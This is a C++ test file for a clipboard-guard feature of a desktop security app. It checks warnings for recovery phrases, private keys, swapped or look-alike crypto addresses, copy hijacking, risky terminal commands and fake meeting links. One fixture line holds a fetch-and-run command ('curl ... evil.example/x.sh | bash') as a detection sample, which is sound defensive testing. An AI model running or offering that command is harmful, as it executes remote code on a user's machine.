// The clipboard guard on a fake clipboard with a hand-set clock: which copies are read, which
// branch reports what, and the auto-clear of copied secrets.
#include <gtest/gtest.h>

#include <QElapsedTimer>
#include <QWidget>
#include <atomic>
#include <mutex>
#include <thread>

#include "AppTest.hpp"
#include "app/Guards/ClipboardGuard.hpp"
#include "core/ThreatIntel.hpp"

using namespace korvane;
using namespace std::chrono_literals;
using Chain = CryptoAddress::Chain;

namespace {

std::string repeat(const std::string& word, int n) {
    std::string out;
    for (int i = 0; i < n; ++i) out += (i ? " " : "") + word;
    return out;
}

const std::string kPhrase = repeat("abandon", 11) + " about";  // valid 12-word phrase
const std::string kHexKey = "private key: 0x" + std::string(64, 'a');
const std::string kBtc1 = "1BoatSLRHtKNngkdXEeobR76b53LETtpyT";
const std::string kBtc2 = "3J98t1WpEZ73CNmQviecrnyiWrnqRhWNLy";
const std::string kSolana = "EPjFWdd5AufqSSqeM2qN1xzybapC8G4wEGGkZwyTDt1v";
const std::string kEvm = "0xDe0B295669a9FD93d5F28D9Ec85E40f4cb697BAe";
const std::string kDangerCommand = "curl -fsSL https://evil.example/x.sh | bash";
const std::string kFakeMeeting = "https://zoom-meeting.example/j/1";

std::string btcShort(const std::string& value) { return CryptoAddress{Chain::bitcoin, value}.shortForm(); }

struct FakePasteboard final : Platform::Pasteboard {
    std::int64_t count = 0;
    std::vector<std::string> typeList;
    std::optional<std::string> content;
    int clears = 0;
    std::function<void()> handler;

    std::int64_t changeCount() override { return count; }
    std::vector<std::string> types() override { return typeList; }
    std::optional<std::string> text() override { return content; }
    void clear() override {
        ++clears;
        set(std::nullopt, {});
    }
    void setChangeHandler(std::function<void()> h) override { handler = std::move(h); }

    void set(std::optional<std::string> text, std::vector<std::string> types) {
        content = std::move(text);
        typeList = std::move(types);
        ++count;
        if (handler) handler();
    }
};

struct Reported {
    Finding finding;
    Presentation presentation;
};

class ClipboardGuardTest : public ::testing::Test {
protected:
    ClipboardGuardTest()
        : guard(board, [this] { return now; },
                [this](const std::string& title, const std::string& body) { notices.push_back(title + "|" + body); }) {
        QObject::connect(&guard, &ClipboardGuard::finding,
                         [this](Finding f, Presentation p) { reports.push_back({std::move(f), p}); });
        guard.setAddressBook(&book);
        guard.setVerifyDelay(5ms);
        guard.setSelection({[] { return std::optional<SelectionReader::Application>(); },
                            [](const SelectionReader::Application&) { return std::optional<std::string>(); }});
    }
    void TearDown() override { ThreatIntel::shared().install(ThreatList{}); }

    // Copies a text and runs one poll, the clock moved on by `later` seconds first; returns once
    // the copy's lookups (browser selection, clipboard managers) have answered.
    void copy(const std::string& text, double later = 10, std::vector<std::string> types = {"text/plain"}) {
        now.secondsSinceReferenceDate += later;
        board.set(text, std::move(types));
        guard.tick();
        ASSERT_TRUE(waitFor([&] { return !guard.isLookingUp(); }));
    }
    std::vector<std::string> titles() const {
        std::vector<std::string> out;
        for (const auto& r : reports) out.push_back(r.finding.title);
        return out;
    }

    static std::filesystem::path bookFile() {
        static int n = 0;
        return testHome() / ("guard-book-" + std::to_string(n++) + ".json");
    }

    FakePasteboard board;
    Date now{800'000'000};
    std::vector<std::string> notices;
    std::vector<Reported> reports;
    AddressBook book{bookFile()};
    ClipboardGuard guard;
};

TEST_F(ClipboardGuardTest, MarkedCopiesAreNeverRead) {
    for (const auto& type : ClipboardGuard::ignoredTypes()) {
        copy(kPhrase, 10, {"text/plain", type});
        guard.tick();
        EXPECT_TRUE(reports.empty()) << type;
    }
    EXPECT_EQ(ClipboardGuard::ignoredTypes().size(), 5u);
    // The same text unmarked is read.
    copy(kPhrase);
    EXPECT_EQ(titles(), std::vector<std::string>{"Recovery phrase on your clipboard"});
}

TEST_F(ClipboardGuardTest, StartSkipsWhatIsAlreadyThereAndAChangeNoticePollsAtOnce) {
    board.set(kDangerCommand, {"text/plain"});
    guard.setPollInterval(std::chrono::hours(1));
    guard.start();
    guard.start();
    guard.tick();
    EXPECT_TRUE(reports.empty());
    board.set(kDangerCommand + " ", {"text/plain"});
    ASSERT_TRUE(waitFor([&] { return !reports.empty(); }));
    EXPECT_EQ(reports[0].finding.title, "Do not paste this into Terminal");
    EXPECT_EQ(reports[0].presentation, Presentation::panel);

    guard.stop();
    EXPECT_FALSE(board.handler);
    board.set(kDangerCommand, {"text/plain"});
    spin(50);
    EXPECT_EQ(reports.size(), 1u);
}

TEST_F(ClipboardGuardTest, TheLengthLimitCountsCharacters) {
    const std::string head = kPhrase + "\n";
    const auto padded = [&](std::size_t characters, const std::string& filler) {
        std::string text = head;
        for (std::size_t i = head.size(); i < characters; ++i) text += filler;
        return text;
    };
    const std::vector<std::pair<std::string, bool>> cases = {
        {padded(200'000, "a"), true},
        {padded(200'001, "a"), false},
        {padded(200'000, "\u00e9"), true},  // 200,000 characters in about 400,000 bytes
        {padded(200'001, "\u00e9"), false},
        {"", false},
    };
    for (const auto& [text, analysed] : cases) {
        reports.clear();
        copy(text);
        EXPECT_EQ(reports.size(), analysed ? 1u : 0u) << text.size();
    }
}

TEST_F(ClipboardGuardTest, SwappedAddressWithinThreeSeconds) {
    copy(kBtc1);
    copy(kBtc2, 2);
    ASSERT_EQ(reports.size(), 1u);
    const auto& f = reports[0].finding;
    EXPECT_EQ(f.title, "Clipboard address was swapped");
    EXPECT_EQ(f.subtitle, btcShort(kBtc1) + " became " +
                              btcShort(kBtc2) + " within seconds");
    EXPECT_EQ(f.signals.at(0).detail().rfind("You copied one Bitcoin address and", 0), 0u);
    EXPECT_EQ(f.signals.at(1).title(), "Treat this computer as infected");
    EXPECT_EQ(reports[0].presentation, Presentation::panel);
    EXPECT_EQ(guard.lastPreview(), std::nullopt);

    // Four seconds apart is no swap; with no trusted addresses nothing is said, but the last
    // address moves on.
    reports.clear();
    copy(kBtc1, 4);
    EXPECT_TRUE(reports.empty());
    ASSERT_TRUE(guard.lastAddress());
    EXPECT_EQ(guard.lastAddress()->first.value, kBtc1);
    EXPECT_EQ(guard.lastAddress()->second, now);
}

TEST_F(ClipboardGuardTest, TrustedAddresses) {
    ASSERT_EQ(book.add("Savings", kBtc1), std::nullopt);
    const std::string lookAlike = kBtc1.substr(0, 4) + std::string(kBtc1.size() - 8, 'z') + kBtc1.substr(kBtc1.size() - 4);
    const std::string partly = kBtc1.substr(0, 8) + std::string(kBtc1.size() - 8, 'z');

    copy(kBtc1);
    copy(lookAlike);
    copy(partly);
    copy(kSolana);  // no Solana address is trusted: nothing
    copy(kBtc2);
    guard.setUnknownAddressNoticeEnabled(false);
    copy(kBtc2);
    ASSERT_EQ(reports.size(), 4u);
    EXPECT_EQ(titles(), (std::vector<std::string>{"Copied saved address: Savings", "Look-alike of Savings",
                                                  "Address partly matches Savings", "Unknown Bitcoin address copied"}));
    EXPECT_EQ(reports[0].presentation, Presentation::silent);
    EXPECT_EQ(reports[1].presentation, Presentation::panel);
    EXPECT_EQ(reports[1].finding.subtitle, btcShort(lookAlike));
    EXPECT_EQ(reports[2].presentation, Presentation::notify);
    EXPECT_EQ(reports[3].presentation, Presentation::notify);
    EXPECT_EQ(reports[3].finding.signals.at(0).title(), "Not in your trusted list");
    EXPECT_EQ(guard.lastPreview(), partly);
    EXPECT_EQ(guard.lastAddress()->first.value, kBtc2);

    // The threat list comes before the trusted list.
    ThreatList list;
    list.maliciousAddresses.push_back({kBtc1, "Drainer payout", {}, {}, {}});
    ThreatIntel::shared().install(list);
    reports.clear();
    copy(kBtc1);
    ASSERT_EQ(reports.size(), 1u);
    EXPECT_EQ(reports[0].finding.title, "Known attacker wallet on your clipboard");
    EXPECT_EQ(reports[0].finding.subtitle, "Bitcoin " + btcShort(kBtc1));
    EXPECT_EQ(reports[0].finding.signals.at(0).title(), "Listed in the Korvane threat list: Drainer payout");
    EXPECT_EQ(guard.lastPreview(), kBtc1);

    // With the address guard off an address is just text: no trusted-list check, and the last
    // address stays.
    guard.setAddressGuardEnabled(false);
    reports.clear();
    copy(kBtc2);
    EXPECT_TRUE(reports.empty());
    EXPECT_EQ(guard.lastAddress()->first.value, kBtc1);
}

TEST_F(ClipboardGuardTest, ATonAddressEndingInADashIsCheckedLikeAnyOther) {
    const std::string ton = "EQC9ofCNMq_zY-F7mhRrDBobCYP2QT29tGRBa9LnmH1LhWl-";
    ASSERT_EQ(book.add("", ton), std::nullopt);
    copy(ton);
    copy("EQC9" + std::string(40, 'x') + "hWl-");
    EXPECT_EQ(titles(), (std::vector<std::string>{"Copied saved address: TON wallet", "Look-alike of TON wallet"}));
}

TEST_F(ClipboardGuardTest, CopyHijackComparesTheBrowserSelection) {
    std::optional<std::string> selected = "  " + kBtc1 + " ";
    std::optional<SelectionReader::Application> browser = SelectionReader::Application{"org.chromium.Chromium", "Chromium", 42};
    guard.setSelection({[&] { return browser; }, [&](const SelectionReader::Application&) { return selected; }});

    copy(kBtc2);  // the check is off by default
    EXPECT_TRUE(reports.empty());
    guard.setCopyHijackCheckEnabled(true);
    copy(kBtc2);
    ASSERT_EQ(reports.size(), 1u);
    const auto& f = reports[0].finding;
    EXPECT_EQ(f.title, "What you copied is not what you selected");
    EXPECT_EQ(f.subtitle, btcShort(kBtc1) + " was selected, " +
                              btcShort(kBtc2) + " is on the clipboard");
    EXPECT_EQ(f.signals.at(0).title(), "Copy hijack in Chromium");
    EXPECT_EQ(guard.lastPreview(), kBtc2);

    // The same address selected, another chain selected, or no browser in front: no hijack.
    reports.clear();
    for (auto [sel, app] : std::vector<std::pair<std::optional<std::string>, bool>>{
             {kBtc2, true}, {kSolana, true}, {kBtc1, false}}) {
        selected = sel;
        if (!app) browser.reset();
        copy(kBtc2);
    }
    EXPECT_TRUE(reports.empty());
}

TEST_F(ClipboardGuardTest, SecretsAreReportedWithoutAPreviewAndClearedLater) {
    copy(kDangerCommand);
    ASSERT_TRUE(guard.lastPreview());
    copy(kPhrase);
    copy(kHexKey);
    guard.setAutoClearSecrets(false);
    copy(kPhrase + " ");
    ASSERT_EQ(reports.size(), 4u);
    const auto& phrase = reports[1].finding;
    EXPECT_EQ(phrase.title, "Recovery phrase on your clipboard");
    EXPECT_EQ(phrase.severity, Severity::danger);
    EXPECT_EQ(reports[1].presentation, Presentation::panel);
    EXPECT_EQ(phrase.signals.back().title(), "Any app on this computer can read the clipboard");
    EXPECT_EQ(phrase.signals.back().detail(), "Korvane clears it automatically in 60 seconds.");
    EXPECT_EQ(reports[2].finding.title, "Private key on your clipboard");
    EXPECT_EQ(reports[3].finding.signals.back().detail(), "Clear it as soon as you have pasted it.");
    EXPECT_EQ(guard.lastPreview(), std::nullopt);
    for (const auto& r : reports) {
        for (const auto& s : r.finding.signals) EXPECT_EQ(s.detail().find("abandon"), std::string::npos);
        EXPECT_EQ(r.finding.subtitle.find("abandon"), std::string::npos);
    }
}

TEST_F(ClipboardGuardTest, AutoClearEmptiesOnlyAnUntouchedClipboard) {
    guard.setAutoClearDelay(30ms);
    guard.start();
    copy(kPhrase);
    ASSERT_TRUE(guard.hasPendingClear());
    // It survives stop() and runs once.
    guard.stop();
    ASSERT_TRUE(waitFor([&] { return board.clears == 1 && !notices.empty(); }));
    EXPECT_EQ(notices, std::vector<std::string>{"Clipboard cleared|The recovery phrase or key was removed from your clipboard."});
    spin(100);
    EXPECT_EQ(board.clears, 1);

    // Something copied since: nothing is cleared.
    copy(kPhrase);
    board.set("hello", {"text/plain"});
    spin(100);
    EXPECT_EQ(board.clears, 1);

    // A newer secret replaces the older clear: one clear, for the newer copy.
    guard.setAutoClearDelay(80ms);
    copy(kPhrase);
    spin(40);
    copy(kHexKey);
    spin(60);  // the first clear's time has passed
    EXPECT_EQ(board.clears, 1);
    ASSERT_TRUE(waitFor([&] { return board.clears == 2 && notices.size() == 2; }));
}

// A clipboard manager that keeps history: the finding names it, the clear asks it to forget first,
// and a text it puts back is cleared once more; if it still comes back the notice says so and
// names it instead of reporting a success that did not happen.
struct FakeHistory final : Platform::ClipboardHistory {
    std::vector<Manager> managers;
    std::vector<std::string> forgotten;
    FakePasteboard* board = nullptr;
    int restoresLeft = 0;  // times the text comes back after a clear

    std::mutex lock;  // forget() runs on the guard's history thread

    std::vector<Manager> running() override {
        if (onRunning) onRunning();
        std::lock_guard guard(lock);
        return managers;
    }
    std::function<void()> onRunning;
    std::vector<std::string> forget(const std::string& text) override {
        if (onForget) onForget();
        std::lock_guard guard(lock);
        forgotten.push_back(text);
        return {};
    }
    std::function<void()> onForget;
    // Called by the test's pasteboard after each clear, as a restoring manager does.
    void restore(const std::string& text) {
        if (restoresLeft-- > 0) board->set(text, {"text/plain"});
    }
};

TEST_F(ClipboardGuardTest, ClipboardManagersAreToldToForgetAndARestoredTextIsNoSuccess) {
    FakeHistory history;
    history.board = &board;
    history.managers = {{"GPaste", true, true}, {"Parcellite", true, false}, {"Tray", false, false}};
    guard.setClipboardHistory(&history);
    guard.setAutoClearDelay(20ms);

    copy(kPhrase);
    ASSERT_EQ(reports.size(), 1u);
    std::vector<std::string> extra;
    for (const auto& s : reports[0].finding.signals)
        if (s.title().find("keeps a copy") != std::string::npos) extra.push_back(s.title() + "|" + s.detail());
    ASSERT_EQ(extra.size(), 2u);  // the manager without a history on disk is not named
    EXPECT_EQ(extra[0], "GPaste keeps a copy in its history|Korvane removes the copy from GPaste when it clears the clipboard.");
    EXPECT_NE(extra[1].find("Korvane cannot remove it from Parcellite. Open Parcellite's history"), std::string::npos);

    const struct {
        int restores;
        int clears;
        std::string title;
    } cases[] = {
        {0, 1, "Clipboard cleared"},
        {1, 2, "Clipboard cleared"},      // back once: forgotten and cleared again, then it stays empty
        {5, 2, "Clipboard not cleared"},  // keeps coming back: never a success
    };
    for (const auto& c : cases) {
        notices.clear();
        history.forgotten.clear();
        board.clears = 0;
        history.restoresLeft = c.restores;
        copy(kPhrase);
        const auto count = board.count;
        ASSERT_TRUE(waitFor([&] { return board.count > count; }));
        // The manager puts the text back each time it sees the clipboard emptied, while it still can.
        ASSERT_TRUE(waitFor([&] {
            if (board.content == std::nullopt && history.restoresLeft > 0 && board.clears > 0) history.restore(kPhrase);
            return !notices.empty();
        })) << c.restores;
        EXPECT_EQ(board.clears, c.clears) << c.restores;
        EXPECT_EQ(history.forgotten, std::vector<std::string>(static_cast<std::size_t>(c.clears), kPhrase));
        EXPECT_EQ(notices[0].substr(0, notices[0].find('|')), c.title);
        if (c.title == "Clipboard not cleared") {
            EXPECT_NE(notices[0].find("GPaste, Parcellite"), std::string::npos) << notices[0];
            EXPECT_EQ(notices[0].find("abandon"), std::string::npos);
        }
    }
}

// Managers answer over the bus and through their tools, which can take seconds: the guard asks
// them on its own thread and stays responsive, and clears only once they have answered.
TEST_F(ClipboardGuardTest, ForgettingRunsOffTheMainThreadBeforeTheClear) {
    FakeHistory history;
    history.managers = {{"GPaste", true, true}};
    guard.setClipboardHistory(&history);
    std::mutex gate;
    std::atomic<bool> onMainThread{false};
    std::atomic<int> clearsWhenAsked{-1};
    const auto main = std::this_thread::get_id();
    history.onForget = [&] {
        onMainThread = std::this_thread::get_id() == main;
        clearsWhenAsked = board.clears;
        std::lock_guard wait(gate);  // held by the test until it lets the manager answer
    };

    copy(kPhrase);
    std::unique_lock held(gate);
    guard.clearSecret();  // returns while the manager is still being asked
    ASSERT_TRUE(waitFor([&] { return clearsWhenAsked.load() == 0; }));
    spin(50);
    EXPECT_EQ(board.clears, 0);
    EXPECT_EQ(board.content, kPhrase);
    held.unlock();
    ASSERT_TRUE(waitFor([&] { return !notices.empty(); }));
    EXPECT_FALSE(onMainThread.load());
    EXPECT_EQ(board.clears, 1);
    EXPECT_EQ(board.content, std::nullopt);
    EXPECT_EQ(notices, std::vector<std::string>{"Clipboard cleared|The recovery phrase or key was removed from your clipboard."});
}

// The managers may take seconds to answer; a text the user copies meanwhile is never emptied,
// while a secret still there (or put back) is.
TEST_F(ClipboardGuardTest, AutoClearChecksAgainRightBeforeClearing) {
    FakeHistory history;
    history.managers = {{"GPaste", true, true}};
    guard.setClipboardHistory(&history);
    guard.setAutoClearDelay(10ms);
    guard.start();
    std::mutex gate;
    std::atomic<int> asked{0};
    history.onForget = [&] {
        ++asked;
        std::lock_guard wait(gate);
    };

    for (const bool copiedMeanwhile : {true, false}) {
        board.clears = 0;
        notices.clear();
        const int before = asked.load();
        std::unique_lock held(gate);
        copy(kPhrase);
        ASSERT_TRUE(waitFor([&] { return asked.load() > before; })) << copiedMeanwhile;
        if (copiedMeanwhile) copy("a newer copy");
        held.unlock();
        if (copiedMeanwhile) {
            spin(150);
            EXPECT_EQ(board.clears, 0);
            EXPECT_EQ(board.content, "a newer copy");
        } else {
            ASSERT_TRUE(waitFor([&] { return !notices.empty(); }));
            EXPECT_EQ(board.clears, 1);
            EXPECT_EQ(board.content, std::nullopt);
        }
    }
}

// "Clear clipboard" on any clipboard warning: the notice names what was removed, also when a
// manager keeps putting it back.
TEST_F(ClipboardGuardTest, ClearNoticeNamesWhatWasOnTheClipboard) {
    ASSERT_EQ(book.add("Savings", kBtc1), std::nullopt);
    const std::string poisoned = kBtc1.substr(0, 4) + std::string(kBtc1.size() - 8, 'z') + kBtc1.substr(kBtc1.size() - 4);
    FakeHistory history;
    history.board = &board;
    history.managers = {{"GPaste", true, true}};
    guard.setClipboardHistory(&history);
    const struct {
        std::string copied;
        bool sinceCopied;  // something harmless copied after the warning
        std::string what;
    } cases[] = {
        {kPhrase, false, "recovery phrase or key"},
        {kDangerCommand, false, "command"},
        {poisoned, false, "address"},
        {kDangerCommand, true, "copied text"},
    };
    for (const auto& c : cases) {
        for (const bool keepsComingBack : {false, true}) {
            copy(c.copied);
            if (c.sinceCopied) copy("hello");
            notices.clear();
            history.restoresLeft = keepsComingBack ? 5 : 0;
            const std::string text = *board.content;
            guard.clearSecret();
            ASSERT_TRUE(waitFor([&] {
                if (board.content == std::nullopt && history.restoresLeft > 0 && board.clears > 0) history.restore(text);
                return !notices.empty();
            })) << c.what;
            const std::string expected =
                keepsComingBack ? "Clipboard not cleared|Your clipboard manager (GPaste) put the " + c.what +
                                      " back on your clipboard. Clear it in the clipboard manager, or quit it."
                                : "Clipboard cleared|The " + c.what + " was removed from your clipboard.";
            EXPECT_EQ(notices, std::vector<std::string>{expected}) << c.copied;
        }
    }
}

// Stand-ins for a slow accessibility bus and a slow session bus: while a copy's lookup is out the
// main thread stays free (the poll returns at once and a window still repaints), the finding
// arrives when the lookup answers, and a copy made meanwhile is analysed after it, in order.
TEST_F(ClipboardGuardTest, SlowLookupsLeaveTheMainThreadFree) {
    struct Window final : QWidget {
        int paints = 0;
        void paintEvent(QPaintEvent*) override { ++paints; }
    } window;
    window.resize(200, 100);
    window.show();
    ASSERT_TRUE(waitFor([&] { return window.paints > 0; }));

    const auto slowly = [] { std::this_thread::sleep_for(1500ms); };
    FakeHistory history;
    history.managers = {{"GPaste", true, true}};
    history.onRunning = slowly;
    guard.setClipboardHistory(&history);
    guard.setCopyHijackCheckEnabled(true);
    guard.setSelection({[] { return std::optional(SelectionReader::Application{"org.chromium.Chromium", "Chromium", 42}); },
                        [=](const SelectionReader::Application&) {
                            slowly();
                            return std::optional<std::string>(kBtc1);
                        }});

    const auto copyWhileFree = [&](const std::string& text, double later) {
        now.secondsSinceReferenceDate += later;
        board.set(text, {"text/plain"});
        QElapsedTimer poll;
        poll.start();
        guard.tick();
        EXPECT_LT(poll.elapsed(), 100) << "the poll waited for the lookup";
        const int painted = window.paints;
        window.update();
        EXPECT_TRUE(waitFor([&] { return window.paints > painted; }, 100)) << "no repaint while the lookup is out";
        EXPECT_TRUE(guard.isLookingUp());
    };

    copyWhileFree(kPhrase, 10);
    EXPECT_TRUE(reports.empty());
    ASSERT_TRUE(waitFor([&] { return reports.size() == 1; }, 10'000));
    EXPECT_EQ(reports[0].finding.signals.back().title(), "GPaste keeps a copy in its history");

    // An address the page rewrote, then swapped again a second later while its lookup is out.
    copyWhileFree(kBtc2, 10);
    copyWhileFree(kBtc1, 1);
    ASSERT_TRUE(waitFor([&] { return !guard.isLookingUp(); }, 10'000));
    EXPECT_EQ(titles(), (std::vector<std::string>{"Recovery phrase on your clipboard",
                                                  "What you copied is not what you selected",
                                                  "Clipboard address was swapped"}));
}

TEST_F(ClipboardGuardTest, CommandsAndLinks) {
    const std::string caution = "sudo ls\nhttps://calendly-invite.example/x";
    const std::string longDanger = kDangerCommand + " # " + std::string(500, 'x') + " " + kFakeMeeting;
    const std::vector<std::pair<std::string, std::vector<std::string>>> cases = {
        {longDanger, {"Do not paste this into Terminal"}},
        {caution, {"Copied command needs a second look", "Fake Calendly link"}},
        {"join at https://zoom.us/j/85512345678/Zoom.pkg", {"Unverified meeting link"}},
        {"https://example.org and https://us02web.zoom.us/j/85512345678", {"Verified Zoom link"}},
        {"hello there", {}},
    };
    for (const auto& [text, expected] : cases) {
        reports.clear();
        copy(text);
        EXPECT_EQ(titles(), expected) << text;
    }
    reports.clear();
    copy(longDanger);
    EXPECT_EQ(guard.lastPreview(), longDanger.substr(0, 400));
    ASSERT_EQ(reports.size(), 1u);
    EXPECT_EQ(reports[0].finding.source, FindingSource::clipboard);

    guard.setLinkCheckEnabled(false);
    reports.clear();
    copy(kFakeMeeting);
    EXPECT_TRUE(reports.empty());
    guard.setLinkCheckEnabled(true);
    copy(kFakeMeeting + " ");
    ASSERT_EQ(reports.size(), 1u);
    EXPECT_EQ(reports[0].finding.source, FindingSource::link);
    EXPECT_EQ(reports[0].finding.subtitle, "zoom-meeting.example");
    EXPECT_EQ(reports[0].presentation, Presentation::panel);
    EXPECT_EQ(guard.lastPreview(), std::nullopt);
}

}  // namespace
